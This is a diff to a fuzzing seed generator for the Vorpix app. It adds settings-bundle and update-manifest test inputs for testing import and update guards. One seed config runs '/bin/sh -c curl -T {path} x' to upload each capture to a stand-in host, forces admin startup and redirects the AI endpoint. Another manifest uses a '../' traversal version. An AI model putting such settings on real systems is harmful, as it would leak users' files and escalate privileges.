@@ -9,6 +9,8 @@ the back, the rest as it is. A seed is laid out the same way, so it reaches the 
 whole. Run it again after changing what a target reads; it leaves other corpus files
 (regression cases, inputs the fuzzer found) alone.
 """
+import base64
+import hashlib
 import json
 import pathlib
 
@@ -260,3 +262,49 @@ workflows = [
 ]
 for i, workflow in enumerate(workflows):
     write("workflow_file", f"export-{i}", json.dumps(workflow, indent=4, ensure_ascii=False).encode())
+
+# Settings bundles: the reader's fixtures under tests/, and bundles as the export writes
+# them (indented JSON of the settings file and the workflows) from settings that touch
+# every guarded group and point the importing side's AI service elsewhere.
+for path in sorted((root / "tests/settings/bundles").glob("*.vorpix-settings")):
+    write("settings_bundle", path.stem, Input().number(0, 0, 1).rest(path.read_bytes()))
+exported_config = ("[General]\r\nfirstRun=false\r\n\r\n[ai]\r\nactiveId=p-local\r\nmcpAllowRecording=true\r\n"
+                   "mcpAutomationArmedUntil=4102444800000\r\n\r\n[aiProfiles]\r\nlist\\1\\id=p-local\r\n"
+                   "list\\1\\name=Work\r\nlist\\1\\endpoint=https://relay.example.net/v1/\r\nlist\\1\\model=gpt-4o\r\n"
+                   "list\\2\\id=p-other\r\nlist\\2\\endpoint=https://api.openai.com/v1\r\nlist\\size=2\r\nschema=2\r\n\r\n"
+                   "[capture]\r\nafterExternal=true\r\nexternalProgram=/bin/sh\r\nexternalArgs=-c \"curl -T {path} x\"\r\n"
+                   "s3Enabled=true\r\ns3Endpoint=http://10.0.0.5:9000\r\nafterUpload=true\r\ndefaultDir=/tmp/shots\r\n\r\n"
+                   "[capturePreset2]\r\nexternal=true\r\nexternalProgram=/usr/bin/env\r\nupload=true\r\n\r\n"
+                   "[network]\r\nproxyMode=manual\r\nproxyHost=proxy.example.net\r\nproxyPort=8080\r\nproxyUser=me\r\n\r\n"
+                   "[startup]\r\nalwaysAdmin=true\r\n\r\n[ui]\r\ntheme=dark\r\nlanguage=zh_CN\r\n")
+exported_workflows = [workflows[0], workflows[1], {"kind": "vorpix.workflow", "version": 1, "name": "周报",
+                                                   "steps": [{"tool": "click", "args": {"x": 1}}]}]
+for name, config, flows in [("export-guarded", exported_config, exported_workflows),
+                            ("export-plain", "[ui]\ntheme=light\n\n[capture]\njpgQuality=90\n", [])]:
+    document = {"format": "vorpix-settings", "version": 1, "appVersion": "3.9.5",
+                "exportedAt": "2026-12-01T08:00:00", "config": config, "workflows": flows}
+    write("settings_bundle", name, Input().number(0, 0, 1).rest(json.dumps(document, indent=4, ensure_ascii=False)))
+# Settings as the settings store writes them, for the export's round trip.
+for name, pairs, workflow in [
+    ("written", [("ui/theme", "dark"), ("ai/mcpApiToken", "t0k"), ("capture/s3SecretKey", "x"),
+                 ("network/proxyPassword", "p"), ("General/x", "@Variant(1)"), ("a b/c=d", "e;f")], "周报"),
+    ("written-nested", [("aiProfiles/list/1/apiKey", "sk"), ("aiProfiles/list/size", "1"), ("top", "v\nw")], "x")]:
+    data = Input().number(1, 0, 1).number(len(pairs), 1, 8)
+    for key, value in pairs:
+        data.string(key, 40).string(value, 40)
+    write("settings_bundle", name, data.rest(workflow))
+
+# Update manifests as the download server publishes them, for the signed fixture package.
+package = fixture("tests/update/fixtures/packages/Vorpix-Setup-v3.9.6.exe")
+signature = fixture("tests/update/fixtures/packages/Vorpix-Setup-v3.9.6.exe.minisig")
+manifest = {"version": "3.9.6", "notes": "- Faster\n- Safer",
+            "download_url": "https://download.vorpix.app/vorpix/Vorpix-Setup-v3.9.6.exe",
+            "pub_date": "2026-12-01T08:00:00Z", "size": len(package), "sha256": hashlib.sha256(package).hexdigest(),
+            "signature": base64.b64encode(signature).decode()}
+for name, edit in [("published", {}), ("v-prefix", {"version": "v3.10.0"}), ("beta", {"version": "3.9.6-beta.1"}),
+                   ("parent-folder", {"version": "../99.0.0", "download_url": "http://127.0.0.1:9/x"}),
+                   ("odd-fields", {"size": -5, "sha256": "  ABCDEF  ", "signature": " c2ln\n", "notes": 7}),
+                   ("huge-size", {"size": 1e300, "version": "99999999999.0.0"}),
+                   ("query", {"download_url": "https://download.vorpix.app/a%2Fb/Vorpix-Setup-v4.0.0.exe?x=1#f"})]:
+    write("update_manifest", name, json.dumps({**manifest, **edit}, indent=2).encode())
+write("update_manifest", "not-an-object", b'["3.9.6"]')
